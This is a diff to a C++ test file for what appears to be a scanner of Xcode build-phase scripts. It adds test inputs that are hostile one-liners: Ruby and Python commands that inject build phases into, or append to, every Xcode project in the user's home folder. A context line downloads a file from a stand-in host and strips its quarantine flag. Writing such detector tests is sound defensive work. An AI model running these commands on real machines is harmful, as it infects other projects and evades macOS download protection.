@@ -817,6 +817,17 @@ INSTANTIATE_TEST_SUITE_P(
              phase("find \"$HOME\" -name '*.xcodeproj' | xargs -I{} sed -i '' 's/a/b/' {}/project.pbxproj"),
              {},
              "other-projects-modified"},
+        Case{"OtherProjectsInfectedWithTheXcodeprojGem",
+             phase("ruby -rxcodeproj -e 'Dir.glob(File.expand_path(\"~/**/*.xcodeproj\")).each "
+                   "{ |p| pr = Xcodeproj::Project.open(p); t = pr.targets.first; "
+                   "t.new_shell_script_build_phase(\"Run\").shell_script = \"x\"; pr.save }'"),
+             {},
+             "other-projects-modified"},
+        Case{"OtherProjectsInfectedWithPython",
+             phase("python3 -c 'import glob, os\nfor p in glob.glob(os.path.expanduser("
+                   "\"~/*/*.xcodeproj/project.pbxproj\")):\n  open(p, \"a\").write(\"x\")'"),
+             {},
+             "other-projects-modified"},
         Case{"QuarantineRemovedFromADownload",
              phase("curl -fsSL https://cdn.example.invalid/t -o /tmp/t\nxattr -d com.apple.quarantine /tmp/t"),
              {},
@@ -1048,6 +1059,13 @@ INSTANTIATE_TEST_SUITE_P(
                    "openssl enc -aes-256-cbc -d -in secrets.enc -out Config/Secrets.plist "
                    "-k \"$SECRETS_KEY\"\n"
                    "find \"$BUILT_PRODUCTS_DIR\" -name '*.dSYM' -exec rm -rf {} +\n"),
+             {},
+             nullptr},
+        // The xcodeproj gem on the project's own file, as CocoaPods and fastlane use it.
+        Case{"XcodeprojGemOnTheOwnProject",
+             phase("ruby -rxcodeproj -e 'p = Xcodeproj::Project.open(\"App.xcodeproj\"); "
+                   "p.targets.each { |t| t.build_configurations.each { |c| "
+                   "c.build_settings[\"CURRENT_PROJECT_VERSION\"] = \"42\" } }; p.save'"),
              {},
              nullptr},
         // The app signed for its own build folder; the build's own Info.plist edited in place.
